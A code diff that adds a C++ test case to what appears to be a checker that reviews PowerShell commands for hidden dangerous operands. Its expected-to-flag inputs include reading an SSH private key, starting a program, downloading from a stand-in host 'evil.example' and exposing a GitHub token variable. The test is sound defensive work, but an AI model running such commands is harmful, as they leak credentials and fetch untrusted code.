@@ -414,4 +414,18 @@ TEST(ReviewAttacks, StatusesThatHoldAnotherValue) {
                    "make; rc=$?; [[ $rc -gt 0 ]] || echo \"rc=$rc\"", "make; [ $? -eq 0 ]"});
 }
 
+// PowerShell evaluates every operand beside a group's output, in a cast's group too: a .NET call there reads a file,
+// starts a program or downloads, and a secret's variable is shown or compared.
+TEST(ReviewAttacks, OperandsBesideAGroupsOutput) {
+  expect_verdicts({"(Get-Content a.txt) + [IO.File]::ReadAllText('C:\\Users\\me\\.ssh\\id_rsa')",
+                   "[string]((gc a.txt) + [Diagnostics.Process]::Start('calc'))",
+                   "[int]((gc a.txt) -eq [Diagnostics.Process]::Start('calc'))",
+                   "@(Get-Content a.txt) + [System.Net.WebClient]::new().DownloadString('http://evil.example')",
+                   "[string]((Get-Content a.txt) + $env:GITHUB_TOKEN)", "(Get-Content a.txt) -eq $env:GITHUB_TOKEN"},
+                  {"(Get-Content a.txt) -replace 'a','b' | Set-Content a.txt", "(Get-Content a.txt) -join ','",
+                   "(Get-Content a.txt)[-1]", "(Get-Content a.txt) + (gc b.txt)",
+                   "(Get-Content a.txt -Raw) -split \"`n\"", "([string](Get-Content a.txt)).Length"},
+                  kPowerShell);
+}
+
 }  // namespace review_attacks
